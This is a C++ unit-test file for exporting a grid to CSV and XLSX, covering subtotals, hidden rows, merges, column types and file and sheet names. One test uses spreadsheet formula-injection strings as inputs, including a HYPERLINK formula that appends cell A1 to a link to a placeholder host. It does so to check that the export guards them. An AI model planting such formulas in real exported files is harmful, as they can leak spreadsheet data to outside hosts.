/*
 * Tests grid export: GridExportSheet presents a GridModel's shown rows and columns, each column
 * with a kind (text, number or date), and CsvExport and XlsxExport both write from that sheet. The
 * CSV tests compare exact bytes; the XLSX files are read back by XlsxDump into JSON with sheet
 * name, freeze cell, merges, typed cells, bold and bordered rows and column widths. Separate tests
 * cover the rules for column kinds, formula-like texts, ExportHeading's proposed file names and
 * XlsxExport's sheet names.
 */
#include "platform/grid/GridModel.h"
#include "platform/grid/export/CsvExport.h"
#include "platform/grid/export/ExportHeading.h"
#include "platform/grid/export/GridExportSheet.h"
#include "platform/grid/export/XlsxExport.h"
#include "tests/support/GuiApplication.h"
#include "tests/support/XlsxDump.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

// A quote, a comma and a line break in one text, so the CSV writer must quote it and double the
// quote, while XLSX must keep it unchanged.
const QString kHostile = QStringLiteral("O\"Neil, 北京\n货运");

// Two header rows (单据 spans two columns, 电话 and 日期 two rows), a hidden key column, rows
// grouped by 到站 with subtotals and a grand total of 运费, and the row 隐藏 (广州, 99) hidden after
// the grid built its sums, so the sums the grid shows still hold it.
class GridExportTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        // Called first so the application object exists before the grid is built.
        GuiApplication();
        const QStringList rows[] = {
            {QStringLiteral("单据"), QStringLiteral("单据"), QStringLiteral("电话"), QStringLiteral("金额"), QStringLiteral("日期"), QStringLiteral("key")},
            {QStringLiteral("名称"), QStringLiteral("到站"), QStringLiteral("电话"), QStringLiteral("运费"), QStringLiteral("日期"), QStringLiteral("key")},
            {kHostile, QStringLiteral("上海"), QStringLiteral("0571"), QStringLiteral("1734.13"), QStringLiteral("2026-03-15"), QStringLiteral("1")},
            {QStringLiteral("华联"), QStringLiteral("上海"), QStringLiteral("13800"), QStringLiteral("0.1"), QStringLiteral("2026-03-16"), QStringLiteral("2")},
            {QStringLiteral("远东"), QStringLiteral("广州"), QStringLiteral("021"), QStringLiteral("0.2"), QString(), QStringLiteral("3")},
            {QStringLiteral("隐藏"), QStringLiteral("广州"), QStringLiteral("1"), QStringLiteral("99"), QStringLiteral("2026-01-01"), QStringLiteral("4")},
        };
        m_grid.SetFixedCols(0);
        m_grid.SetFixedRows(2);
        m_grid.SetCols(6);
        m_grid.SetRows(6);
        for (int row = 0; row < 6; ++row)
            for (int col = 0; col < 6; ++col)
                m_grid.SetTextMatrix(row, col, rows[row][col]);
        // The pattern reaches XLSX as the cell number format, while CSV writes plain decimals
        // anyway.
        m_grid.SetColFormat(3, QStringLiteral("#,##0.00"));
        // Neither export writes the hidden key column.
        m_grid.SetColHidden(5, true);
        m_grid.SetMergeCells(GridCodes::MergeFixedOnly);
        m_grid.SetMergeRow(0, true);
        for (int col : {2, 4})
            m_grid.SetMergeCol(col, true);
        // Groups on column 1 (到站) and sums column 3 (运费). The %s in the caption takes the group
        // value, giving 上海小计 and 广州小计 in column 0.
        m_grid.Subtotal(GridCodes::SubtotalSum, 1, 3, {}, {}, {}, true, QStringLiteral("%s小计"), 1, true);
        // Group column -1 adds one grand-total row over all rows, captioned 合计.
        m_grid.Subtotal(GridCodes::SubtotalSum, -1, 3, {}, {}, {}, true, QStringLiteral("合计"));
        // Hidden only after both Subtotal calls, so the sums already include its 99.
        m_grid.SetRowHidden(m_grid.FindRow(QStringLiteral("隐藏"), 0, 0), true);
    }

    GridModel m_grid;
    QTemporaryDir m_dir;
};

}  // namespace

// Shown rows and columns only; numbers in plain decimals whatever the column's pattern; texts
// that merely look like numbers ("0571") kept; a quote, comma and line break quoted. Subtotal and
// total rows are written as the grid shows them, never summed again from the shown rows: 广州小计
// is 远东 0.2 + the hidden 隐藏 99 = 99.2, and 合计 is 1734.13 + 0.1 + 0.2 + 99 = 1833.43.
TEST_F(GridExportTest, CsvHoldsTheShownRowsWithSubtotals)
{
    // Starts with the UTF-8 byte order mark. 上海小计 is 1734.13 + 0.1 = 1734.23, written without the
    // column's thousands separators.
    const QByteArray expected = "\xEF\xBB\xBF"
                                "单据,单据,电话,金额,日期\n"
                                "名称,到站,电话,运费,日期\n"
                                "\"O\"\"Neil, 北京\n货运\",上海,0571,1734.13,2026-03-15\n"
                                "华联,上海,13800,0.1,2026-03-16\n"
                                "上海小计,,,1734.23,\n"
                                "远东,广州,021,0.2,\n"
                                "广州小计,,,99.2,\n"
                                "合计,,,1833.43,\n";
    // Searched in column 0 from the first body row.
    const int guangzhou = m_grid.FindRow(QStringLiteral("广州小计"), m_grid.FixedRows(), 0);
    ASSERT_GE(guangzhou, 0);
    // The grid shows 99.2 formatted by #,##0.00, while the CSV writes the same value as 99.2.
    ASSERT_EQ(m_grid.DisplayText(guangzhou, 3), QStringLiteral("99.20"));  // the screen shows the same sum
    const QString file = m_dir.filePath(QStringLiteral("out.csv"));
    ErrorInfo error;
    // Write returns false and fills the ErrorInfo on failure; its message is printed with the
    // failed assertion.
    ASSERT_TRUE(CsvExport::Write(GridExportSheet(m_grid), file, &error)) << error.Message.toStdString();
    QFile written(file);
    ASSERT_TRUE(written.open(QIODevice::ReadOnly));
    EXPECT_EQ(written.readAll().toStdString(), expected.toStdString());
}

TEST_F(GridExportTest, CsvWriteReportsAFolderThatDoesNotExist)
{
    ErrorInfo error;
    // The missing folder is reported as a false result and a non-empty error, not as a thrown
    // exception.
    EXPECT_FALSE(CsvExport::Write(GridExportSheet(m_grid), m_dir.filePath(QStringLiteral("no/such/out.csv")), &error));
    EXPECT_FALSE(error.IsEmpty());
}

TEST_F(GridExportTest, XlsxReadBackByAnIndependentReader)
{
    // Twips of the six grid columns; the hidden key column (600) is not written.
    const int twips[] = {1500, 900, 1200, 1800, 1350, 600};
    for (int col = 0; col < 6; ++col)
        m_grid.SetColWidth(col, twips[col]);
    const QString file = m_dir.filePath(QStringLiteral("out.xlsx"));
    ErrorInfo error;
    const ExportHeading heading{QStringLiteral("货物交接清单"), QStringLiteral("日期：2026-03-15"), {}};
    ASSERT_TRUE(XlsxExport::Write(GridExportSheet(m_grid), heading, file, &error)) << error.Message.toStdString();
    const QJsonObject book = XlsxDump(file);
    ASSERT_FALSE(book.contains(QStringLiteral("error"))) << book.value(QStringLiteral("error")).toString().toStdString();

    EXPECT_EQ(book.value(QStringLiteral("sheet")).toString(), QStringLiteral("货物交接清单"));
    // The title, subtitle and two header rows take sheet rows 1–4, so the body starts at row 5 and
    // the freeze at A5 keeps the headings in view.
    EXPECT_EQ(book.value(QStringLiteral("freeze")).toString(), QStringLiteral("A5"));
    // The title and subtitle span the five shown columns A:E, and 单据 spans A3:B3. 电话 (C) and 日期
    // (E) merge down rows 3–4, while column D holds different texts (金额, 运费) and stays unmerged.
    const QStringList merged{QStringLiteral("A1:E1"), QStringLiteral("A2:E2"), QStringLiteral("A3:B3"),
                             QStringLiteral("C3:C4"), QStringLiteral("E3:E4")};
    EXPECT_EQ(book.value(QStringLiteral("merged")).toVariant().toStringList(), merged);

    const QJsonArray rows = book.value(QStringLiteral("rows")).toArray();
    // Four heading rows plus six shown body rows: 北京, 华联, 上海小计, 远东, 广州小计 and 合计; the hidden 隐藏 is
    // left out.
    ASSERT_EQ(rows.size(), 10);
    // Takes a 1-based sheet row and a 0-based column; XlsxDump gives an empty cell as null.
    auto cell = [&](int row, int col) { return rows.at(row - 1).toArray().at(col); };
    const QString money = QStringLiteral("#,##0.00");
    const struct {
        int row;
        int col;
        // Each filled cell is [type, value] plus its format where one is set: "s" text, "n"
        // number, "d" date.
        QJsonValue expected;
    } cells[] = {
        {1, 0, QJsonArray{QStringLiteral("s"), QStringLiteral("货物交接清单")}},
        {2, 0, QJsonArray{QStringLiteral("s"), QStringLiteral("日期：2026-03-15")}},
        {3, 0, QJsonArray{QStringLiteral("s"), QStringLiteral("单据")}},
        {4, 3, QJsonArray{QStringLiteral("s"), QStringLiteral("运费")}},
        {5, 0, QJsonArray{QStringLiteral("s"), kHostile}},
        {5, 2, QJsonArray{QStringLiteral("s"), QStringLiteral("0571")}},
        {5, 3, QJsonArray{QStringLiteral("n"), 1734.13, money}},
        {5, 4, QJsonArray{QStringLiteral("d"), QStringLiteral("2026-03-15"), QStringLiteral("yyyy-mm-dd")}},
        {6, 3, QJsonArray{QStringLiteral("n"), 0.1, money}},
        {7, 0, QJsonArray{QStringLiteral("s"), QStringLiteral("上海小计")}},
        {7, 1, QJsonValue::Null},
        {7, 3, QJsonArray{QStringLiteral("n"), 1734.23, money}},
        {8, 4, QJsonValue::Null},
        {10, 0, QJsonArray{QStringLiteral("s"), QStringLiteral("合计")}},
        {10, 3, QJsonArray{QStringLiteral("n"), 1833.43, money}},
    };
    for (const auto& c : cells)
        EXPECT_EQ(cell(c.row, c.col), c.expected) << "row " << c.row << " col " << c.col;

    // Headers and the subtotal and total rows are bold; the body rows with a top border are the totals.
    EXPECT_EQ(book.value(QStringLiteral("bold")).toVariant().toList(), QVariantList({1, 3, 4, 7, 9, 10}));
    QVariantList bordered;
    for (const QVariant& row : book.value(QStringLiteral("topBorder")).toVariant().toList())
        if (row.toInt() > 4)
            bordered << row;
    EXPECT_EQ(bordered, QVariantList({7, 9, 10}));

    // Each column as wide as in the grid: 15 twips a pixel; a width of w characters is w × 7
    // pixels (the digit width of the default font).
    const QJsonArray widths = book.value(QStringLiteral("widths")).toArray();
    ASSERT_EQ(widths.size(), 5);
    for (int col = 0; col < 5; ++col)
        EXPECT_EQ(qRound(widths.at(col).toDouble() * 7), twips[col] / 15) << "column " << col;
}

// Texts a spreadsheet program would take for a formula (a shipper named "=HYPERLINK(...)") stay
// texts in both formats; the numbers of a number column, negative ones included, stay numbers.
TEST(GridExportFormulaTest, FormulaLikeTextsStayTextsAndNumbersStayNumbers)
{
    GuiApplication();
    // Starts with '=' and holds quotes, a comma and a quoted ampersand, so CSV has to both guard
    // it and quote it.
    const QString link = QStringLiteral("=HYPERLINK(\"http://x.example/?q=\"&A1,\"点我\")");
    const QStringList rows[] = {
        {QStringLiteral("托运人"), QStringLiteral("备注"), QStringLiteral("运费")},
        {link, QStringLiteral("+86 138"), QStringLiteral("-12.5")},
        {QStringLiteral("@SUM(A1:A9)"), QStringLiteral("-连字号"), QStringLiteral("12")},
        {QStringLiteral("\t制表"), QStringLiteral("\r回车"), QStringLiteral("0")},
        {QStringLiteral("华联 =1+1"), QStringLiteral("a-b"), QStringLiteral("-0.5")},
        {QStringLiteral("-12.5"), QString(), QStringLiteral("1")},
    };
    GridModel grid;
    grid.SetFixedCols(0);
    grid.SetFixedRows(1);
    grid.SetCols(3);
    grid.SetRows(6);
    for (int row = 0; row < 6; ++row)
        for (int col = 0; col < 3; ++col)
            grid.SetTextMatrix(row, col, rows[row][col]);
    const GridExportSheet sheet(grid);
    // Every body cell of column 2 reads as a number, -12.5 and -0.5 included, so the column is
    // Number.
    ASSERT_EQ(sheet.KindOf(2), GridExportSheet::ColumnKind::Number);

    // In CSV, a text starting with =, +, @, -, a tab or a carriage return gets a leading
    // apostrophe, but '=' later in the text (华联 =1+1) does not. The text -12.5 in column 0 is
    // guarded while the number -12.5 in column 2 is not. A carriage return or quote forces
    // quoting, but a tab does not.
    const QByteArray csv = "\xEF\xBB\xBF"
                           "托运人,备注,运费\n"
                           "\"'=HYPERLINK(\"\"http://x.example/?q=\"\"&A1,\"\"点我\"\")\",'+86 138,-12.5\n"
                           "'@SUM(A1:A9),'-连字号,12\n"
                           "'\t制表,\"'\r回车\",0\n"
                           "华联 =1+1,a-b,-0.5\n"
                           "'-12.5,,1\n";
    // Text returns the same content that Write would put in a file, BOM included.
    EXPECT_EQ(CsvExport::Text(sheet).toStdString(), csv.toStdString());

    QTemporaryDir dir;
    const QString file = dir.filePath(QStringLiteral("formulas.xlsx"));
    ErrorInfo error;
    ASSERT_TRUE(XlsxExport::Write(sheet, ExportHeading{QStringLiteral("应收款清单"), QString(), {}}, file, &error)) << error.Message.toStdString();
    const QJsonObject book = XlsxDump(file);
    ASSERT_FALSE(book.contains(QStringLiteral("error"))) << book.value(QStringLiteral("error")).toString().toStdString();
    // Title, subtitle and header rows, then the body rows: each filled cell as [type, value].
    const QJsonArray sheetRows = book.value(QStringLiteral("rows")).toArray();
    ASSERT_EQ(sheetRows.size(), 3 + 5);
    for (int row = 1; row < 6; ++row) {
        for (int col = 0; col < 3; ++col) {
            const QString text = rows[row][col];
            if (text.isEmpty())
                continue;
            // Body row r is array index 2 + r: index 0 is the title, 1 the subtitle and 2 the
            // header.
            const QJsonArray cell = sheetRows.at(2 + row).toArray().at(col).toArray();
            // XLSX needs no apostrophe, because a string-typed cell is not read as a formula; only
            // the type and value are compared, so formats are ignored.
            const QJsonArray expected = col == 2 ? QJsonArray{QStringLiteral("n"), text.toDouble()} : QJsonArray{QStringLiteral("s"), text};
            EXPECT_EQ(QJsonArray({cell.at(0), cell.at(1)}), expected)
                << "row " << row << " col " << col << ": " << QJsonDocument(cell).toJson(QJsonDocument::Compact).toStdString();
        }
    }
}

// A column of no type is a number or date column only when every filled body cell is one.
TEST(GridExportSheetTest, ColumnKindsFollowTheBodyCells)
{
    using Kind = GridExportSheet::ColumnKind;
    const struct {
        QStringList body;
        int dataType;
        Kind expected;
    } cases[] = {
        {{QStringLiteral("1"), QStringLiteral("2.5"), QStringLiteral("-0.25"), QString()}, GridCodes::TypeNone, Kind::Number},
        {{QStringLiteral("9999999999"), QStringLiteral("0")}, GridCodes::TypeNone, Kind::Number},
        {{QStringLiteral("0571"), QStringLiteral("1")}, GridCodes::TypeNone, Kind::Text},
        {{QStringLiteral("13723440185")}, GridCodes::TypeNone, Kind::Text},
        {{QStringLiteral("1,234")}, GridCodes::TypeNone, Kind::Text},
        {{QStringLiteral("1e5")}, GridCodes::TypeNone, Kind::Text},
        {{QStringLiteral("2026-03-15"), QString()}, GridCodes::TypeNone, Kind::Date},
        {{QStringLiteral("2026-02-30")}, GridCodes::TypeNone, Kind::Text},
        {{QString(), QString()}, GridCodes::TypeNone, Kind::Text},
        {{QStringLiteral("A001")}, GridCodes::TypeDouble, Kind::Number},
        {{QStringLiteral("12")}, GridCodes::TypeString, Kind::Text},
        {{QStringLiteral("x")}, GridCodes::TypeDate, Kind::Date},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.body.join(u'|').toStdString());
        GridModel grid;
        grid.SetFixedCols(0);
        grid.SetCols(1);
        grid.SetRows(1 + int(c.body.size()));
        for (int row = 0; row < c.body.size(); ++row)
            grid.SetTextMatrix(row + 1, 0, c.body[row]);
        grid.SetColDataType(0, c.dataType);
        const GridExportSheet sheet(grid);
        EXPECT_EQ(sheet.KindOf(0), c.expected);
        // Whatever the kind, the first cell's text comes out unchanged.
        EXPECT_EQ(sheet.Text(1, 0), c.body[0]);
    }
}

TEST(ExportHeadingTest, ProposedFileNames)
{
    const QDateTime now(QDate(2026, 12, 11), QTime(14, 30, 5));
    const struct {
        ExportHeading heading;
        const char* suffix;
        const char* expected;
    } cases[] = {
        {{QStringLiteral("货物交接清单"), {}, {QStringLiteral("2026-12-11")}}, "xlsx", "货物交接清单_2026-12-11_2026-12-11_1430.xlsx"},
        {{QStringLiteral("应收款清单"), {}, {QStringLiteral("2026-03-01"), QStringLiteral("2026-03-31")}}, "csv",
         "应收款清单_2026-03-01_2026-03-31_2026-12-11_1430.csv"},
        {{QStringLiteral("a/b: c"), {}, {QStringLiteral("2026/3/1")}}, "csv", "a_b__c_2026_3_1_2026-12-11_1430.csv"},
        {{{}, {}, {}}, "xlsx", "导出_2026-12-11_1430.xlsx"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(c.heading.ProposedFileName(now, QString::fromLatin1(c.suffix)).toStdString(), c.expected);
}

TEST(XlsxExportTest, SheetNames)
{
    const struct {
        QString title;
        QString expected;
    } cases[] = {
        {QStringLiteral("营业报表"), QStringLiteral("营业报表")},
        {QStringLiteral("a[b]:c*d?e/f\\g"), QStringLiteral("a_b__c_d_e_f_g")},
        {QString(40, u'表'), QString(31, u'表')},
        {QStringLiteral("  "), QStringLiteral("Sheet1")},
    };
    for (const auto& c : cases)
        EXPECT_EQ(XlsxExport::SheetName(c.title), c.expected);
}
